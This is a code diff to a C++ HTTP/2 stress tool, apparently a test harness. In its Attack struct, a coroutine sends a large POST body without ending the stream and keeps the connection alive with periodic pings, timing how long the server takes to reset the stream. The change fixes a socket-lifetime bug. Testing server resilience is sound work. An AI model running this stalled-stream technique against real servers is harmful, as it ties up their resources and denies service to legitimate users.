@@ -256,25 +256,26 @@ struct Attack {
   std::atomic<long> stuck_longest_ms{0};
   asio::awaitable<void> stuck_body() {
     namespace f = h2_frames;
-    tcp::socket s(io);
-    if (auto [ec] = co_await s.async_connect(at, tuple); ec) co_return;
+    // Shared with the pings, which outlive this coroutine.
+    auto s = std::make_shared<tcp::socket>(io);
+    if (auto [ec] = co_await s->async_connect(at, tuple); ec) co_return;
     ++connected;
     const auto start = Clock::now();
     const std::string out = f::preface() + f::request(1, "POST", "/api/opml", port, false) +
                             f::frame(f::data, 0, 1, std::string(60'000, 'o'));
-    co_await asio::async_write(s, asio::buffer(out), tuple);
-    auto pings = [&]() -> asio::awaitable<void> {
+    co_await asio::async_write(*s, asio::buffer(out), tuple);
+    auto pings = [this, s]() -> asio::awaitable<void> {
       for (;;) {
         co_await sleep(std::chrono::seconds(5));
         const auto ping = f::frame(f::ping, 0, 0, "12345678");
-        if (auto [ec, n] = co_await asio::async_write(s, asio::buffer(ping), tuple); ec) co_return;
+        if (auto [ec, n] = co_await asio::async_write(*s, asio::buffer(ping), tuple); ec) co_return;
       }
     };
-    asio::co_spawn(io, pings(), asio::detached);
+    asio::co_spawn(io, std::move(pings), asio::detached);
     std::string in;
     std::array<char, 4096> buf;
     for (;;) {
-      auto [ec, n] = co_await s.async_read_some(asio::buffer(buf), tuple);
+      auto [ec, n] = co_await s->async_read_some(asio::buffer(buf), tuple);
       if (!ec) in.append(buf.data(), n);
       const auto frames = f::parse(in);
       const bool reset = std::any_of(frames.begin(), frames.end(), [](const auto& fr) { return fr.type == f::rst_stream; });
@@ -282,6 +283,7 @@ struct Attack {
         ++stuck_reset;
         const long ms = long(std::chrono::duration_cast<std::chrono::milliseconds>(Clock::now() - start).count());
         stuck_longest_ms = std::max(stuck_longest_ms.load(), ms);
+        s->close();
         co_return;
       }
     }
